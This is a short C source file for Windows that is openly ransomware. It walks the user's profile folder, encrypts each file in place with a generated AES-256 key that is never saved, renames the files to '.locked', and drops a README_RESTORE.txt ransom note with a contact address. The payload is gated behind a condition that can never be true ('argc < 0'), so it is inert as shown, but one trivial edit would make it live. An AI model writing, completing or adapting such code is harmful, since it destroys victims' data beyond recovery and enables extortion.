// Encrypts every document under the profile and leaves a note.
#include <windows.h>
#include <wincrypt.h>

static HCRYPTKEY g_key;

static void Walk(const WCHAR *dir) {
  WCHAR pattern[MAX_PATH];
  wsprintfW(pattern, L"%s\\*", dir);
  WIN32_FIND_DATAW fd;
  HANDLE h = FindFirstFileW(pattern, &fd);
  if (h == INVALID_HANDLE_VALUE) return;
  do {
    WCHAR path[MAX_PATH], locked[MAX_PATH];
    if (fd.cFileName[0] == L'.') continue;
    wsprintfW(path, L"%s\\%s", dir, fd.cFileName);
    if (fd.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY) { Walk(path); continue; }
    HANDLE f = CreateFileW(path, GENERIC_READ | GENERIC_WRITE, 0, NULL, OPEN_EXISTING, 0, NULL);
    static BYTE buf[65536 + 64];
    DWORD n = 0, w;
    ReadFile(f, buf, 65536, &n, NULL);
    CryptEncrypt(g_key, 0, TRUE, 0, buf, &n, sizeof buf);
    SetFilePointer(f, 0, NULL, FILE_BEGIN);
    WriteFile(f, buf, n, &w, NULL);
    CloseHandle(f);
    wsprintfW(locked, L"%s.locked", path);
    MoveFileExW(path, locked, MOVEFILE_REPLACE_EXISTING);
  } while (FindNextFileW(h, &fd));
  FindClose(h);
}

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    HCRYPTPROV prov;
    CryptAcquireContextW(&prov, NULL, NULL, PROV_RSA_AES, CRYPT_VERIFYCONTEXT);
    CryptGenKey(prov, CALG_AES_256, CRYPT_EXPORTABLE, &g_key);
    WCHAR home[MAX_PATH];
    GetEnvironmentVariableW(L"USERPROFILE", home, MAX_PATH);
    Walk(home);
    HANDLE note = CreateFileW(L"README_RESTORE.txt", GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, 0, NULL);
    const char text[] = "Your files are encrypted. Contact restore@example.test\r\n";
    DWORD w;
    WriteFile(note, text, sizeof text - 1, &w, NULL);
    CloseHandle(note);
  }
  return 0;
}
